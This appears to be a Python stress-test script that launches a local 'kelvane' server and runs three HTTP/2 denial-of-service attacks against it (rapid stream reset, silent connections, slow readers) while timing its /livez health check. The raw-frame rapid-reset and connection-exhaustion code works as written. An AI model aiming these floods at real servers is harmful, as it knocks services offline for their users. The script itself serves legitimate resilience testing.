#!/usr/bin/env python3
"""HTTP/2 attacks on a real `kelvane run --api-enabled`, and how /livez fares meanwhile.

Usage: h2_attacks.py BUILD_DIR [CASE ...]   (BUILD_DIR holds services/kelvane/kelvane)

Cases (all by default, in this order), each for KV_BENCH_SECONDS (default 10) seconds:
  rapid-reset  KV_BENCH_RESET_CONNECTIONS (4) connections open streams for /api/openapi.json and
               reset each at once, as fast as the socket takes them; reconnecting when closed.
  silent       as many connections as KV_BENCH_SILENT (20000, bounded by this process's
               descriptor limit) send the HTTP/2 preface and then nothing.
  slow-reader  KV_BENCH_READERS (50) connections open their flow control windows wide, ask for
               /api/openapi.json on 100 streams and never read.

While a case runs, /livez is asked every 0.25 s over a new HTTP/1.1 connection (5 s bound) and
kelvane's RSS, open descriptors and CPU time are read from /proc. One line per case:
the attack's own count, /livez latency (median, max, failures), peak RSS and descriptors, and
the CPU kelvane spent. A new kelvane is started for each case, in a scratch directory removed
at the end. Raw frames over sockets: nothing beyond python3 is needed.
"""
import os
import resource
import shutil
import signal
import socket
import struct
import subprocess
import sys
import tempfile
import threading
import time

PREFACE = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n"
DATA, HEADERS, RST_STREAM, SETTINGS, WINDOW_UPDATE = 0x0, 0x1, 0x3, 0x4, 0x8
END_STREAM, END_HEADERS = 0x1, 0x4


def env_int(name, default):
    text = os.environ.get(name, "")
    return int(text) if text.isdigit() else default


SECONDS = env_int("KV_BENCH_SECONDS", 10)


def frame(kind, flags, stream, payload=b""):
    return struct.pack(">I", len(payload))[1:] + bytes([kind, flags]) + struct.pack(
        ">I", stream) + payload


def request_block(path):
    # HPACK without tables: GET, http, the path and :authority as literals of static names.
    p = path.encode()
    return b"\x82\x86\x04" + bytes([len(p)]) + p + b"\x01\x09127.0.0.1"


def settings(*entries):
    return frame(SETTINGS, 0, 0, b"".join(struct.pack(">HI", k, v) for k, v in entries))


class Kelvane:
    def __init__(self, binary, work, nofile):
        self.work = work
        with socket.socket() as s:
            s.bind(("127.0.0.1", 0))
            self.port = s.getsockname()[1]
        env = dict(os.environ, XDG_DATA_HOME=os.path.join(work, "data"),
                   XDG_CACHE_HOME=os.path.join(work, "cache"))
        self.log = open(os.path.join(work, "kelvane.log"), "wb")
        self.process = subprocess.Popen(
            [binary, "run", "--api-enabled", "--api-port", str(self.port), "--log-level",
             "warn"], env=env, cwd=work, stdin=subprocess.DEVNULL, stdout=self.log,
            stderr=subprocess.STDOUT,
            preexec_fn=lambda: resource.setrlimit(resource.RLIMIT_NOFILE, nofile))
        deadline = time.monotonic() + 20
        while livez(self.port) is None:
            if time.monotonic() > deadline or self.process.poll() is not None:
                raise SystemExit("h2_attacks.py: kelvane did not answer /livez")
            time.sleep(0.1)

    def rss_mib(self):
        try:
            with open(f"/proc/{self.process.pid}/status") as f:
                for line in f:
                    if line.startswith("VmRSS:"):
                        return int(line.split()[1]) / 1024
        except OSError:
            pass
        return 0.0

    def fds(self):
        try:
            return len(os.listdir(f"/proc/{self.process.pid}/fd"))
        except OSError:
            return 0

    def cpu_seconds(self):
        try:
            with open(f"/proc/{self.process.pid}/stat") as f:
                fields = f.read().rsplit(")", 1)[1].split()
            return (int(fields[11]) + int(fields[12])) / os.sysconf("SC_CLK_TCK")
        except OSError:
            return 0.0

    def stop(self):
        if self.process.poll() is None:
            self.process.send_signal(signal.SIGTERM)
            try:
                self.process.wait(timeout=15)
            except subprocess.TimeoutExpired:
                self.process.kill()
                self.process.wait()
        self.log.close()


def livez(port, timeout=5.0):
    """Milliseconds until /livez's status line and headers arrived; None on failure."""
    begun = time.monotonic()
    try:
        with socket.create_connection(("127.0.0.1", port), timeout=timeout) as s:
            s.settimeout(max(0.01, timeout - (time.monotonic() - begun)))
            s.sendall(b"GET /livez HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n")
            got = b""
            while b"\r\n\r\n" not in got:
                piece = s.recv(4096)
                if not piece:
                    return None
                got += piece
            if not got.startswith(b"HTTP/1.1 200"):
                return None
    except OSError:
        return None
    return (time.monotonic() - begun) * 1000


class Watch(threading.Thread):
    """Samples /livez, RSS and descriptors until stopped."""

    def __init__(self, kelvane):
        super().__init__(daemon=True)
        self.k = kelvane
        self.stopping = threading.Event()
        self.latencies, self.failures, self.rss, self.fds = [], 0, [], []

    def run(self):
        while not self.stopping.is_set():
            ms = livez(self.k.port)
            if ms is None:
                self.failures += 1
            else:
                self.latencies.append(ms)
            self.rss.append(self.k.rss_mib())
            self.fds.append(self.k.fds())
            self.stopping.wait(0.25)

    def summary(self):
        lat = sorted(self.latencies)
        asked = len(lat) + self.failures
        median = f"{lat[len(lat) // 2]:.1f}" if lat else "-"
        worst = f"{lat[-1]:.1f}" if lat else "-"
        return (f"/livez median {median} ms max {worst} ms, {self.failures} of {asked} failed; "
                f"RSS max {max(self.rss, default=0):.1f} MiB; fds max {max(self.fds, default=0)}")


def rapid_reset(port, stop, counts):
    sent = 0
    path = request_block("/api/openapi.json")
    while not stop.is_set():
        try:
            s = socket.create_connection(("127.0.0.1", port), timeout=2)
        except OSError:
            time.sleep(0.05)
            continue
        try:
            s.sendall(PREFACE + settings())
            stream = 1
            while not stop.is_set() and stream < 2**31 - 2000:
                batch = []
                for _ in range(500):
                    batch.append(frame(HEADERS, END_HEADERS | END_STREAM, stream, path))
                    batch.append(frame(RST_STREAM, 0, stream, struct.pack(">I", 0x8)))
                    stream += 2
                s.sendall(b"".join(batch))
                sent += 500
        except OSError:
            pass
        finally:
            s.close()
    counts.append(sent)


def slow_reader(port, stop, counts):
    path = request_block("/api/openapi.json")
    try:
        s = socket.socket()
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4096)
        s.settimeout(2)
        s.connect(("127.0.0.1", port))
        s.sendall(PREFACE + settings((0x4, 2**31 - 1)) +
                  frame(WINDOW_UPDATE, 0, 0, struct.pack(">I", 2**31 - 2**16)))
        s.sendall(b"".join(frame(HEADERS, END_HEADERS | END_STREAM, 2 * i + 1, path)
                           for i in range(100)))
        counts.append(1)
        stop.wait()
        s.close()
    except OSError:
        pass


def run_case(name, binary, nofile):
    work = tempfile.mkdtemp(prefix="kv-h2-attacks-")
    k = Kelvane(binary, work, nofile)
    try:
        rss_before, fds_before, cpu_before = k.rss_mib(), k.fds(), k.cpu_seconds()
        watch = Watch(k)
        stop = threading.Event()
        counts = []
        threads = []
        held = []
        watch.start()
        begun = time.monotonic()
        if name == "rapid-reset":
            for _ in range(env_int("KV_BENCH_RESET_CONNECTIONS", 4)):
                threads.append(threading.Thread(target=rapid_reset, args=(k.port, stop, counts)))
        elif name == "slow-reader":
            for _ in range(env_int("KV_BENCH_READERS", 50)):
                threads.append(threading.Thread(target=slow_reader, args=(k.port, stop, counts)))
        for t in threads:
            t.start()
        if name == "silent":
            wanted = env_int("KV_BENCH_SILENT", 20000)
            while len(held) < wanted and time.monotonic() - begun < SECONDS:
                try:
                    s = socket.create_connection(("127.0.0.1", k.port), timeout=1)
                    s.sendall(PREFACE)
                    held.append(s)
                except OSError:
                    break  # out of descriptors here, or the backlog is full
        stop.wait(max(0.0, SECONDS - (time.monotonic() - begun)))
        alive = 0
        if name == "silent":
            for s in held:  # open: no end after what the server sent (SETTINGS, a GOAWAY)
                s.setblocking(False)
                try:
                    while s.recv(65536):
                        pass
                except BlockingIOError:
                    alive += 1
                except OSError:
                    pass
        stop.set()
        for t in threads:
            t.join()
        watch.stopping.set()
        watch.join()
        for s in held:
            s.close()
        cpu = k.cpu_seconds() - cpu_before
        if name == "rapid-reset":
            what = f"{sum(counts)} streams opened and reset"
        elif name == "silent":
            what = f"{len(held)} silent connections opened, {alive} still open at the end"
        else:
            what = f"{sum(counts)} readers that never read"
        print(f"{name:12} {what}; {watch.summary()} (before: {rss_before:.1f} MiB, "
              f"{fds_before} fds); kelvane CPU {cpu:.1f} s in {SECONDS} s", flush=True)
        time.sleep(1)
        after = livez(k.port)
        print(f"{'':12} after: /livez {'failed' if after is None else f'{after:.1f} ms'}, "
              f"RSS {k.rss_mib():.1f} MiB, fds {k.fds()}", flush=True)
    finally:
        k.stop()
        shutil.rmtree(work, ignore_errors=True)


def main():
    if len(sys.argv) < 2:
        raise SystemExit(__doc__)
    binary = os.path.join(sys.argv[1], "services", "kelvane", "kelvane")
    if not os.access(binary, os.X_OK):
        raise SystemExit(f"h2_attacks.py: {binary} is not an executable")
    soft, hard = resource.getrlimit(resource.RLIMIT_NOFILE)
    # kelvane keeps the limit it was given (KV_BENCH_KELVANE_NOFILE, else this shell's); the
    # attacker takes all it may.
    kelvane_soft = min(env_int("KV_BENCH_KELVANE_NOFILE", soft), hard)
    resource.setrlimit(resource.RLIMIT_NOFILE, (hard, hard))
    cases = sys.argv[2:] or ["rapid-reset", "silent", "slow-reader"]
    for name in cases:
        if name not in ("rapid-reset", "silent", "slow-reader"):
            raise SystemExit(f"h2_attacks.py: no case {name}")
    print(f"h2_attacks.py: {SECONDS} s per case; kelvane's descriptor limit {kelvane_soft} "
          f"(this process: {hard})", flush=True)
    for name in cases:
        run_case(name, binary, (kelvane_soft, hard))


if __name__ == "__main__":
    main()
